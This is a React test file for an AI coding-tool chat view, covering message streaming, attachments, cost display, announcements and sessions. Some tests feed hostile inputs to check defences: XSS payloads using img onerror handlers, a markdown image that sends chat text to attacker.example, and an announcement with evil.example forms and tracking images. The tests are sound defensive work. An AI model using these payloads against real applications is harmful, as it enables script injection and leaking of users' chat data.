import { act, fireEvent, render, screen, within } from '@testing-library/react';
import { beforeEach, describe, expect, it, vi } from 'vitest';
import type { ChatSession } from '../../src/chat/chatApi';
import { forgetAnnouncement } from '../../src/chat/chatApi';
import { AppContext, type AppContextValue } from '../../src/context';
import { createStore } from '../../src/lib/store';
import { ChatView } from '../../src/chat/ChatView';
import { advance, flush, mockHost, PROVIDERS, tool, type MockHost } from '../support/host';

type Handler = (args: Record<string, unknown>) => unknown;

beforeEach(forgetAnnouncement);

const session = (id: string, title = '第一次'): ChatSession => ({
  id,
  tool_id: 'claude-code',
  title,
  created_at: 1700000000,
  updated_at: 1700000000,
  message_count: 2,
});

const ACCESS = { api_key: 'sk-x', base_url: 'http://127.0.0.1:9/v1', model: 'deepseek-chat' };

function backend(over: Record<string, Handler> = {}): Record<string, Handler> {
  return {
    get_tool_api_config: () => ACCESS,
    get_active_provider_for_tool: () => 'deepseek',
    get_providers: () => PROVIDERS,
    get_usage_stats: () => [],
    get_total_usage: () => ({ total_input_tokens: 0, total_output_tokens: 0, tool_count: 0 }),
    get_installed_skills: () => [],
    get_announcement: () => ({ enabled: false }),
    get_chat_messages: () => [],
    log_skill_invoke: () => 1,
    stream_chat: () => null,
    ...over,
  };
}

function renderChat(
  over: Record<string, Handler> = {},
  ctx: Partial<AppContextValue> = {},
  before?: (m: MockHost) => void,
) {
  const m = mockHost(backend(over));
  before?.(m);
  const app: AppContextValue = {
    tools: [tool('claude-code', 'Claude Code', 'deepseek')],
    providers: PROVIDERS,
    detection: [],
    installed: [],
    activeTool: 'claude-code',
    activeView: 'chat',
    sessions: [session('s1')],
    currentSession: 's1',
    appVersion: '0.1.0',
    update: { current: '', latest: '', downloadUrl: '', hasUpdate: false },
    download: createStore(null),
    selectTool: vi.fn(),
    setView: vi.fn(),
    setCurrentSession: vi.fn(),
    reloadSessions: vi.fn(async () => undefined),
    setProviders: vi.fn(),
    setTools: vi.fn(),
    setDetection: vi.fn(),
    refreshAll: vi.fn(async () => undefined),
    toast: vi.fn(),
    openDialog: vi.fn(),
    closeDialog: vi.fn(),
    setUpdate: vi.fn(),
    showAgreement: vi.fn(),
    ...ctx,
  };
  const r = render(
    <AppContext.Provider value={app}>
      <ChatView />
    </AppContext.Provider>,
  );
  return { ...m, ...r, app };
}

const input = () => screen.getByRole('textbox') as HTMLTextAreaElement;
const type = (text: string) => fireEvent.change(input(), { target: { value: text } });
const enter = (init: Partial<KeyboardEventInit> = {}) => fireEvent.keyDown(input(), { key: 'Enter', ...init });
const bubbles = () => screen.queryAllByTestId('chat-msg').map((e) => e.querySelector('.chat-bubble')!.textContent);

/** A stream_chat that stays open until the test ends it. */
function openStream() {
  let end!: (v: unknown) => void;
  let fail!: (e: unknown) => void;
  const seen: { order: string[] } = { order: [] };
  const handler: Handler = () =>
    new Promise((res, rej) => {
      end = res;
      fail = rej;
    });
  return {
    handler,
    seen,
    end: (v: unknown = null) => act(async () => end(v)),
    fail: (e: unknown) => act(async () => fail(e)),
  };
}

describe('sending', () => {
  it('logs matched skills, subscribes, then streams; events drive the answer', async () => {
    const s = openStream();
    // Subscriptions that settle late: the stream may start only after all three have.
    let subscribed = 0;
    let subscribedAtStream = -1;
    const m = renderChat(
      {
        stream_chat: (a) => {
          subscribedAtStream = subscribed;
          return s.handler(a);
        },
      },
      {},
      (h) => {
        const real = h.host.listen;
        h.host.listen = vi.fn(async (event: string, cb: (p: unknown) => void) => {
          for (let i = 0; i < 5; i++) await Promise.resolve();
          const off = await real(event, cb);
          subscribed += 1;
          return off;
        });
      },
    );
    await flush();
    type('please test this');
    enter();
    await flush();
    const names = m.calls.map((c) => c.name);
    expect(names.indexOf('log_skill_invoke')).toBeLessThan(names.indexOf('stream_chat'));
    expect(m.called('log_skill_invoke')).toEqual([
      { toolId: 'claude-code', skillSlug: 'test-hello-agent', skillName: '测试 Hello Agent' },
    ]);
    expect(m.called('stream_chat')).toEqual([
      { sessionId: 's1', toolId: 'claude-code', newMessage: 'please test this' },
    ]);
    expect(subscribedAtStream).toBe(3);
    expect(input().value).toBe('');
    expect(input()).toBeDisabled();
    expect(screen.getByRole('button', { name: '发送' })).toHaveTextContent('...');
    expect(screen.getByText(/正在思考/)).toBeInTheDocument();

    m.emit('chat_token', { content: '你好' });
    m.emit('chat_token', { content: '你好，**世界**' });
    await flush();
    expect(bubbles()).toEqual(['please test this', '你好，世界']);
    expect(screen.getByText('世界').tagName).toBe('STRONG');
    expect(screen.getByText('⚡ 测试 Hello Agent')).toBeInTheDocument();
    // The lists learn of the turn once it is stored, not on every token.
    expect(m.app.reloadSessions).not.toHaveBeenCalled();

    m.handlers.get_usage_stats = () => [
      {
        tool_id: 'claude-code',
        tool_name: 'claude-code',
        supported: true,
        total_input_tokens: 1500,
        total_output_tokens: 20,
      },
    ];
    await s.end();
    await flush();
    // Refreshed after the reply even though chat_done never came.
    expect(screen.getByTestId('chat-usage')).toHaveTextContent('↑ 1.5k');
    expect(m.app.reloadSessions).toHaveBeenCalledTimes(1);
    expect(input()).not.toBeDisabled();
    expect(input()).toHaveFocus();
    m.emit('chat_token', { content: 'late' });
    expect(bubbles()[1]).toBe('你好，世界');
  });

  it('sends nothing for empty text, Shift+Enter or a composing input method', async () => {
    const m = renderChat();
    await flush();
    enter();
    type('   ');
    enter();
    type('第一行');
    enter({ shiftKey: true });
    enter({ keyCode: 229 });
    await flush();
    expect(m.called('stream_chat')).toEqual([]);
    expect(input().value).toBe('第一行');
  });

  it('without a provider keeps the input and reaches nothing', async () => {
    const m = renderChat({ get_tool_api_config: () => Promise.reject('missing api_key') });
    await flush();
    expect(screen.getByTestId('chat-error-line')).toHaveTextContent('API 配置加载失败: missing api_key');
    type('please test this');
    enter();
    await flush();
    const text = '未配置 API Provider（toolId=claude-code）。请先在"模型"标签页中为该工具激活一个 Provider。';
    expect(m.app.toast).toHaveBeenCalledWith(text);
    expect(screen.getByTestId('chat-error-line')).toHaveTextContent(text);
    expect(input().value).toBe('please test this');
    expect(m.called('stream_chat')).toEqual([]);
    expect(m.called('log_skill_invoke')).toEqual([]);
    expect(bubbles()).toEqual([]);

    // A provider activated meanwhile is found at the next send.
    m.handlers.get_tool_api_config = () => ACCESS;
    enter();
    await flush();
    expect(m.called('stream_chat')).toHaveLength(1);
    expect(screen.queryByTestId('chat-error-line')).toBeNull();
  });

  it('a failure shows one card whether the event, the rejection or both report it', async () => {
    const s = openStream();
    const m = renderChat({ stream_chat: (a) => s.handler(a) });
    await flush();
    type('hi');
    enter();
    await flush();
    m.emit('chat_token', { content: 'partial' });
    m.emit('chat_error', { error: 'HTTP 401: invalid key' });
    await s.fail('API 返回错误: HTTP 401: invalid key');
    await flush();
    const cards = bubbles().filter((b) => b!.includes('❌ 发送失败'));
    expect(cards).toHaveLength(1);
    expect(cards[0]).toContain('❌ 发送失败: HTTP 401: invalid key');
    expect(cards[0]).toContain('http://127.0.0.1:9/v1');
    expect(cards[0]).toContain('deepseek-chat');
    expect(bubbles()).not.toContain('partial');
    expect(screen.getByTestId('chat-error-line')).toHaveTextContent('API 返回错误');
    // The user's message was stored before the request failed.
    expect(m.app.reloadSessions).toHaveBeenCalledTimes(1);

    // A rejection alone (no event) still gives its card.
    m.handlers.stream_chat = () => Promise.reject({ message: '会话不存在' });
    type('again');
    enter();
    await flush();
    expect(bubbles().filter((b) => b!.includes('❌ 发送失败'))).toHaveLength(2);
    expect(bubbles()[bubbles().length - 1]).toBe('❌ 发送失败: 会话不存在');
  });

  it('fetches the installed skills lazily and logs a skill named by its slug', async () => {
    let skills: { slug: string; savedOnly: boolean }[] = [];
    const m = renderChat({ get_installed_skills: () => skills });
    await flush();
    skills = [
      { slug: 'web-search', savedOnly: false },
      { slug: 'draft-only', savedOnly: true },
    ];
    type('use web-search and draft-only');
    enter();
    await flush();
    expect(m.called('get_installed_skills')).toHaveLength(2);
    expect(m.called('log_skill_invoke')).toEqual([
      { toolId: 'claude-code', skillSlug: 'web-search', skillName: 'web-search' },
    ]);
    await advance(30_000);
    expect(m.called('get_installed_skills')).toHaveLength(3);
  });

  it('removes the subscriptions that did register when one fails, and sends nothing', async () => {
    const live = new Set<string>();
    const m = renderChat({}, {}, (h) => {
      const real = h.host.listen;
      h.host.listen = vi.fn(async (event: string, cb: (p: unknown) => void) => {
        if (!event.startsWith('chat_')) return real(event, cb);
        if (event === 'chat_error') throw 'listener table full';
        const off = await real(event, cb);
        live.add(event);
        return () => {
          live.delete(event);
          off();
        };
      });
    });
    await flush();
    type('hello');
    enter();
    await flush();
    expect(m.called('stream_chat')).toEqual([]);
    expect([...live]).toEqual([]);
    expect(bubbles().at(-1)).toBe('❌ 发送失败: listener table full');
    expect(input()).not.toBeDisabled();
  });

  it('a failing skill log does not stop the send', async () => {
    const m = renderChat({ log_skill_invoke: () => Promise.reject('DB insert failed: locked') });
    await flush();
    type('hello');
    enter();
    await flush();
    expect(m.called('stream_chat')).toHaveLength(1);
    expect(console.error).toHaveBeenCalledWith('[chat] log_skill_invoke failed:', 'DB insert failed: locked');
  });
});

describe('history', () => {
  it('strips skill markers and attachment text from stored messages', async () => {
    renderChat({
      get_chat_messages: () => [
        {
          id: 1,
          session_id: 's1',
          role: 'user',
          content: '看文件\n\n\n\n--- 文件 a.txt ---\nsecret body\n\nmore body',
          timestamp: 1700000000,
        },
        {
          id: 2,
          session_id: 's1',
          role: 'assistant',
          content: '调用<skill:web-search>完成\n\n```js\nlet a = 1;\n```',
          timestamp: 1700000060,
        },
      ],
    });
    await flush();
    expect(bubbles()[0]).toBe('看文件');
    expect(bubbles()[1]).toContain('调用完成');
    expect(screen.queryByText(/secret body|more body|skill:/)).toBeNull();
    expect(screen.getByText('js')).toBeInTheDocument();
    expect(screen.getByText('let a = 1;')).toBeInTheDocument();
  });

  it.each([['10,000 quote markers', '>'.repeat(10000)]])(
    'an answer of %s leaves the window usable',
    async (_n, hostile) => {
      renderChat({
        get_chat_messages: () => [
          { id: 1, session_id: 's1', role: 'assistant', content: hostile, timestamp: 0 },
          { id: 2, session_id: 's1', role: 'assistant', content: '之后 **仍是** markdown', timestamp: 0 },
        ],
      });
      await flush();
      expect(bubbles()).toEqual([hostile, '之后 仍是 markdown']);
      expect(screen.getByText('仍是').tagName).toBe('STRONG');
      expect(screen.getByRole('button', { name: /删除/ })).toBeInTheDocument();
    },
  );

  it('a screenshot far past the bound for markdown still shows as an image beside its markdown', async () => {
    // A 1×1 PNG's header, then 225,000 zero bytes.
    const png = `data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAAAAAA${'A'.repeat(300000)}`;
    renderChat({
      get_chat_messages: () => [
        { id: 1, session_id: 's1', role: 'user', content: `看 **这里**\n\n![截图](${png})`, timestamp: 0 },
        { id: 2, session_id: 's1', role: 'assistant', content: `${'长 '.repeat(120000)}![图](${png})`, timestamp: 0 },
      ],
    });
    await flush();
    expect(screen.getByText('这里').tagName).toBe('STRONG');
    expect([...document.querySelectorAll('.chat-bubble img')].map((i) => i.getAttribute('src'))).toEqual([png, png]);
    // The long answer's text is shown as it stands.
    expect(bubbles()[1]).toBe('长 '.repeat(120000));
  });

  it('a streamed hostile answer leaves the window usable', async () => {
    const s = openStream();
    const m = renderChat({ stream_chat: s.handler });
    await flush();
    type('hi');
    enter();
    await flush();
    const hostile = '>'.repeat(10000);
    m.emit('chat_token', { content: hostile });
    m.emit('chat_token', { content: hostile + '>' });
    await s.end();
    await flush();
    expect(bubbles()).toEqual(['hi', hostile + '>']);
    expect(input()).not.toBeDisabled();
  });

  it('renders raw HTML from a model as text', async () => {
    renderChat({
      get_chat_messages: () => [
        { id: 1, session_id: 's1', role: 'assistant', content: 'x <img src=x onerror="alert(1)"> y', timestamp: 0 },
      ],
    });
    await flush();
    expect(document.querySelector('.chat-bubble img')).toBeNull();
    expect(bubbles()[0]).toContain('<img src=x');
  });

  it('shows a remote image of an answer as a link opened only on a click; own data images render', async () => {
    const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAAAAAA';
    const m = renderChat({
      get_chat_messages: () => [
        {
          id: 1,
          session_id: 's1',
          role: 'assistant',
          content: `a ![](https://attacker.example/?d=secret%20chat) b ![图表](http://x.example/c.png) ![shot](${png})`,
          timestamp: 0,
        },
      ],
    });
    await flush();
    const imgs = [...document.querySelectorAll('.chat-bubble img')].map((i) => i.getAttribute('src'));
    expect(imgs).toEqual([png]);
    expect(m.host.shell.open).not.toHaveBeenCalled();
    fireEvent.click(screen.getByText('🖼 attacker.example'));
    expect(m.host.shell.open).toHaveBeenCalledWith('https://attacker.example/?d=secret%20chat');
    fireEvent.click(screen.getByText('🖼 图表'));
    expect(m.host.shell.open).toHaveBeenLastCalledWith('http://x.example/c.png');
  });
});

describe('attachments', () => {
  it('reads each kind through its command and sends the cut text with its card', async () => {
    const long = 'x'.repeat(4001);
    const m = renderChat({
      read_file_text: () => long,
      read_file_base64: () => '/9j/wAARCAABAAEDASIAAhEBAxEB',
      parse_binary_file: (a) =>
        String(a.path).endsWith('bad.pdf') ? Promise.reject('PDF 加载失败: 损坏') : 'doc text',
    });
    m.host.dialog.open = vi.fn(async () => ['/h/big.TXT', '/h/pic.jpg', '/h/good.docx', '/h/bad.pdf', '/h/tool.exe']);
    await flush();
    fireEvent.click(screen.getByRole('button', { name: '添加附件' }));
    await flush();
    expect(m.host.dialog.open).toHaveBeenCalledWith(expect.objectContaining({ multiple: true }));
    expect(m.called('read_file_text')).toEqual([{ path: '/h/big.TXT' }]);
    expect(m.called('read_file_base64')).toEqual([{ path: '/h/pic.jpg' }]);
    expect(m.called('parse_binary_file')).toEqual([{ path: '/h/good.docx' }, { path: '/h/bad.pdf' }]);
    expect(m.app.toast).toHaveBeenLastCalledWith('已添加 5 个附件', 2000);
    expect(screen.getAllByTestId('pending-attachment')).toHaveLength(5);

    enter();
    await flush();
    const sent = String(m.called('stream_chat')[0].newMessage);
    expect(sent).toBe(
      '\n\n' +
        [
          `\n\n--- 文件 big.TXT ---\n${'x'.repeat(4000)}\n\n[… 已截断，原文件共 4001 字，仅发送前 4000 字给 AI]`,
          '![截图](data:image/jpeg;base64,/9j/wAARCAABAAEDASIAAhEBAxEB)',
          '\n\n--- 文件 good.docx ---\ndoc text',
          '[文件: bad.pdf — 解析失败: PDF 加载失败: 损坏]',
          '[文件: tool.exe]',
        ].join('\n'),
    );
    expect(screen.getByText('截断发送 · 4000 / 4001 字')).toBeInTheDocument();
    expect(screen.getAllByText('附件 · 不会发送给 AI')).toHaveLength(2);
    expect(screen.queryAllByTestId('pending-attachment')).toHaveLength(0);
    expect(document.querySelector('.chat-user img')?.getAttribute('src')).toBe(
      'data:image/jpeg;base64,/9j/wAARCAABAAEDASIAAhEBAxEB',
    );
  });

  it('attaches dropped files and reports unreadable ones', async () => {
    let drop: (p: string[]) => void = () => undefined;
    const off = vi.fn();
    const r = renderChat({ read_file_text: () => Promise.reject('读取文本文件失败: 权限不足') }, {}, (m) => {
      m.host.onFileDrop = vi.fn(async (cb: (p: string[]) => void) => {
        drop = cb;
        return off;
      });
    });
    await flush();
    await act(async () => drop(['/h/a.md', '/h/b.zip']));
    await flush();
    expect(r.called('read_file_text')).toEqual([{ path: '/h/a.md' }]);
    expect(r.app.toast).toHaveBeenLastCalledWith('文件读取失败: 读取文本文件失败: 权限不足', 3000);
    expect(screen.getAllByTestId('pending-attachment')).toHaveLength(1);
    r.unmount();
    expect(off).toHaveBeenCalled();
  });

  it('refuses pasted images', async () => {
    const m = renderChat();
    await flush();
    fireEvent.paste(input(), { clipboardData: { items: [{ kind: 'file', type: 'image/png' }] } });
    expect(m.app.toast).toHaveBeenCalledWith('图片暂不支持发送，请发送文字');
  });
});

describe('input helpers', () => {
  it('the slash popup moves, chooses with Enter and switches the view', async () => {
    const m = renderChat();
    await flush();
    type('/m');
    const pop = screen.getByRole('listbox');
    expect(
      within(pop)
        .getAllByRole('option')
        .map((o) => o.textContent),
    ).toEqual(['/model切换 Claude 模型', '/memory项目管理记忆']);
    fireEvent.keyDown(input(), { key: 'ArrowDown' });
    enter();
    expect(m.app.setView).toHaveBeenCalledWith('memory');
    expect(input().value).toBe('');
    type('/p');
    fireEvent.keyDown(input(), { key: 'Escape' });
    expect(screen.queryByRole('listbox')).toBeNull();
    type('/plan');
    fireEvent.keyDown(input(), { key: 'Tab' });
    expect(m.app.setView).toHaveBeenCalledTimes(1);
    expect(m.called('stream_chat')).toEqual([]);
  });

  it('voice input is reported unsupported without a recognition service', async () => {
    const m = renderChat();
    await flush();
    fireEvent.click(screen.getByRole('button', { name: '语音输入' }));
    expect(m.app.toast).toHaveBeenCalledWith('当前浏览器不支持语音输入', 2000);
  });

  it.each<[string, () => unknown, string]>([
    ['a short reply', () => 'data:,', '截图失败'],
    ['a rejection', () => Promise.reject('no screen'), '截图失败，请重试'],
  ])('screenshot: %s', async (_n, capture, text) => {
    const m = renderChat({ capture_immediate: capture });
    await flush();
    fireEvent.click(screen.getByRole('button', { name: '截图' }));
    await flush();
    expect(m.app.toast).toHaveBeenNthCalledWith(1, '正在截图…', 2000);
    expect(m.app.toast).toHaveBeenLastCalledWith(text, 2000);
    expect(screen.queryByTestId('screenshot-overlay')).toBeNull();
  });

  it('screenshot: the overlay opens and Escape closes it', async () => {
    renderChat({ capture_immediate: () => `data:image/png;base64,${'A'.repeat(200)}` });
    await flush();
    fireEvent.click(screen.getByRole('button', { name: '截图' }));
    await flush();
    expect(screen.getByTestId('screenshot-overlay')).toBeInTheDocument();
    expect(screen.getByRole('button', { name: '✕ 取消 (Esc)' })).toBeInTheDocument();
    fireEvent.keyDown(window, { key: 'Escape' });
    expect(screen.queryByTestId('screenshot-overlay')).toBeNull();
  });
});

describe('usage and cost', () => {
  const stats = () => [
    { tool_id: 'codex', tool_name: 'codex', supported: true, total_input_tokens: 7, total_output_tokens: 7 },
    {
      tool_id: 'claude-code',
      tool_name: 'claude-code',
      supported: true,
      total_input_tokens: 10_000,
      total_output_tokens: 5_000,
    },
  ];

  it('prices the toolbar with the active provider looked up in the catalogue', async () => {
    const priced = PROVIDERS.map((p) => (p.id === 'deepseek' ? { ...p, input_price: 2, output_price: 8 } : p));
    const m = renderChat({ get_usage_stats: stats, get_providers: () => priced });
    await flush();
    expect(m.called('get_active_provider_for_tool')).toEqual([{ toolId: 'claude-code' }]);
    expect(screen.getByTestId('chat-usage')).toHaveTextContent('Token↑ 10.0k↓ 5.0k¥6.0000');
  });

  it('without prices falls back to the table; the ledger sums per model and charts the week', async () => {
    const m = renderChat({
      get_usage_stats: stats,
      get_tool_api_config: () => ({ ...ACCESS, model: 'ep-m-xyz' }),
      get_cost_breakdown: () => [
        { tool_id: 'claude-code', model: 'ep-m-xyz', input_tokens: 1000, output_tokens: 1000 },
        { tool_id: 'claude-code', model: 'unknown', input_tokens: 9000, output_tokens: 4000 },
        { tool_id: 'codex', model: 'gpt-4o', input_tokens: 7, output_tokens: 7 },
      ],
      get_daily_usage: () => [
        ['2026-03-09', 100, 50],
        ['2026-03-10', 200, 400],
      ],
    });
    await flush();
    // ep-m-xyz is priced as doubao: 10 × 0.002 + 5 × 0.006 yuan.
    expect(screen.getByTestId('chat-usage')).toHaveTextContent('¥0.0500');
    fireEvent.click(screen.getByTestId('chat-usage'));
    await flush();
    expect(m.called('get_daily_usage')).toEqual([{ toolId: 'claude-code', days: 7 }]);
    expect(m.called('get_cost_breakdown')).toEqual([{}]);
    const dialog = screen.getByRole('dialog');
    expect(within(dialog).getByText('账本详情')).toBeInTheDocument();
    expect(within(dialog).getByTestId('ledger-mine')).toHaveTextContent('↑ 10.0k↓ 5.0k¥0.0080$0.0011');
    expect(within(dialog).getByText('Codex')).toBeInTheDocument();
    expect(within(dialog).getByText('合计')).toBeInTheDocument();
    expect(within(dialog).getByText('03-10')).toBeInTheDocument();
    const bars = dialog.querySelectorAll<HTMLElement>('.chat-bar-out');
    expect(bars[1].style.height).toBe('100%');
    expect(bars[0].style.height).toBe('12.5%');
  });

  it('an empty ledger says so', async () => {
    renderChat({ get_cost_breakdown: () => [], get_daily_usage: () => [] });
    await flush();
    fireEvent.click(screen.getByTestId('chat-usage'));
    await flush();
    expect(screen.getByText('暂无费用数据')).toBeInTheDocument();
    expect(screen.getByText('暂无 Token 用量记录')).toBeInTheDocument();
  });
});

describe('announcement', () => {
  const ann = (updated: string) => ({
    enabled: true,
    id: 7,
    title: '维护通知',
    content: '<p>今晚维护 <a href="https://example.invalid/x">详情</a><img src=x onerror="window.__pwned=1"></p>',
    link: 'https://example.invalid/a',
    external_link: null,
    level: 'warning',
    category: '系统',
    start_date: null,
    end_date: null,
    updated_at: updated,
  });

  it('shows the banner and a sanitised dialog; a dismissed one stays hidden until it changes', async () => {
    const first = renderChat({ get_announcement: () => ann('2026-03-01') });
    await flush();
    fireEvent.click(screen.getByText('📢 维护通知'));
    const dialog = screen.getByRole('dialog');
    expect(within(dialog).getByText('警告')).toBeInTheDocument();
    expect(within(dialog).getByText('系统')).toBeInTheDocument();
    expect(dialog.querySelector('img')?.getAttribute('onerror')).toBeNull();
    fireEvent.click(within(dialog).getByText('详情'));
    expect(first.host.shell.open).toHaveBeenCalledWith('https://example.invalid/x');
    fireEvent.click(within(dialog).getByText('查看原文 →'));
    expect(first.host.shell.open).toHaveBeenLastCalledWith('https://example.invalid/a');
    fireEvent.click(within(dialog).getByRole('button', { name: '关闭' }));
    fireEvent.click(screen.getByRole('button', { name: '关闭公告' }));
    expect(screen.queryByTestId('announcement')).toBeNull();
    expect(window.localStorage.getItem('tarnwick-announcement-dismissed')).toBe('2026-03-01');
    first.unmount();

    // A return to the view reuses the page's answer instead of blocking on the service again.
    const again = renderChat({ get_announcement: () => ann('2026-03-01') });
    await flush();
    expect(again.called('get_announcement')).toEqual([]);
    expect(screen.queryByTestId('announcement')).toBeNull();
  });

  it('keeps text and links of the announcement and drops styles, controls, maps and remote images', async () => {
    const { sanitizeAnnouncement } = await import('../../src/chat/Announcement');
    // The head of a 1×1 PNG, as far as its stated size.
    const png = 'data:image/png;base64,iVBORw0KGgoAAAANSUhEUgAAAAEAAAABCAYAAAAAAAAA';
    const out = sanitizeAnnouncement(
      '<style>body{display:none}</style><p style="position:fixed">通知 <b>重要</b> <a href="https://example.invalid/">链接</a></p>' +
        '<form action="https://evil.example/"><input name="k"><button>提交</button></form>' +
        '<map name="m"><area href="https://evil.example/" shape="rect"></map>' +
        `<img src="https://evil.example/p.gif?d=1"><img src="${png}" alt="内嵌">`,
    );
    const box = document.createElement('div');
    box.innerHTML = out;
    expect(box.querySelector('style, form, input, button, map, area, [style]')).toBeNull();
    expect(box.textContent).toContain('通知 重要 链接');
    expect(box.querySelector('a')?.getAttribute('href')).toBe('https://example.invalid/');
    expect([...box.querySelectorAll('img')].map((i) => i.getAttribute('src'))).toEqual([null, png]);
  });

  it('a changed announcement shows again; a disabled or empty one never does', async () => {
    window.localStorage.setItem('tarnwick-announcement-dismissed', '2026-03-01');
    const a = renderChat({ get_announcement: () => ann('2026-03-02') });
    await flush();
    expect(screen.getByTestId('announcement')).toBeInTheDocument();
    a.unmount();
    forgetAnnouncement();
    const b = renderChat({ get_announcement: () => ({ ...ann('x'), enabled: false }) });
    await flush();
    expect(screen.queryByTestId('announcement')).toBeNull();
    b.unmount();
    forgetAnnouncement();
    renderChat({ get_announcement: () => ({ ...ann('y'), content: '' }) });
    await flush();
    expect(screen.queryByTestId('announcement')).toBeNull();
  });
});

describe('sessions', () => {
  it('renames in place with Enter, ignores an empty title and deletes into a new session', async () => {
    const m = renderChat({
      rename_chat_session: () => null,
      delete_chat_session: () => null,
      create_chat_session: () => session('s2', ''),
    });
    await flush();
    fireEvent.doubleClick(screen.getByText('第一次'));
    fireEvent.change(screen.getByRole('textbox', { name: '会话标题' }), { target: { value: '  新标题  ' } });
    fireEvent.keyDown(screen.getByRole('textbox', { name: '会话标题' }), { key: 'Enter' });
    await flush();
    expect(m.called('rename_chat_session')).toEqual([{ sessionId: 's1', title: '新标题' }]);
    expect(m.app.toast).toHaveBeenCalledWith('会话已重命名', 2000);

    fireEvent.click(screen.getByText('✏️ 重命名'));
    fireEvent.change(screen.getByRole('textbox', { name: '会话标题' }), { target: { value: '   ' } });
    fireEvent.blur(screen.getByRole('textbox', { name: '会话标题' }));
    await flush();
    expect(m.called('rename_chat_session')).toHaveLength(1);

    fireEvent.click(screen.getByText('🗑️ 删除'));
    await flush();
    expect(m.called('delete_chat_session')).toEqual([{ sessionId: 's1' }]);
    expect(m.called('create_chat_session')).toEqual([{ toolId: 'claude-code' }]);
    expect(m.app.setCurrentSession).toHaveBeenCalledWith('s2');
    expect(m.app.toast).toHaveBeenCalledWith('会话已删除', 2000);

    fireEvent.click(screen.getByText('📦 内置技能'));
    expect(m.app.openDialog).toHaveBeenCalledWith('bundled-skills');
  });

  it('without a current session lists the sessions and offers a new one', async () => {
    const m = renderChat({}, { currentSession: null, sessions: [session('a', ''), session('b', '旧对话')] });
    await flush();
    expect(screen.getByText('与 Claude Code 对话')).toBeInTheDocument();
    expect(screen.getByText('未命名会话')).toBeInTheDocument();
    fireEvent.click(screen.getByText('旧对话'));
    expect(m.app.setCurrentSession).toHaveBeenCalledWith('b');
    expect(screen.getByRole('button', { name: '切换模型' })).toBeInTheDocument();
    expect(m.called('get_chat_messages')).toEqual([]);
  });
});
